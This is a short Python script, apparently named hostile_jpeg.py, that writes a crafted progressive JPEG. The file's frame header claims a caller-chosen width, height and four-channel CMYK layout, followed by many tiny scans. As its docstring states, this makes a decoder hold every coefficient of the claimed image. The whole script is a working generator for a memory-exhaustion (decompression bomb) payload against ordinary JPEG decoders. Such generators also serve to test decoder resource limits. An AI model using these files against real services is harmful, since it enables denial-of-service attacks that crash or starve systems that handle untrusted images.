#!/usr/bin/env python3
"""Writes a small progressive JPEG whose frame claims WIDTH x HEIGHT pixels in
COMPONENTS channels (4: CMYK) with SCANS scans of a few bytes each: decoding
it would keep every coefficient of the claimed picture.
Usage: hostile_jpeg.py OUT WIDTH HEIGHT COMPONENTS SCANS"""
import struct
import sys

out, width, height, components, scans = sys.argv[1], *map(int, sys.argv[2:6])
jpeg = b"\xff\xd8"
frame = struct.pack(">BHHB", 8, height, width, components)
for c in range(components):
    frame += bytes([c + 1, 0x11, 0])
jpeg += b"\xff\xc2" + struct.pack(">H", len(frame) + 2) + frame
for _ in range(scans):
    scan = bytes([1, 1, 0, 0, 63, 0])
    jpeg += b"\xff\xda" + struct.pack(">H", len(scan) + 2) + scan + b"\x12\x34\xff\x00\x56"
jpeg += b"\xff\xd9"
open(out, "wb").write(jpeg)
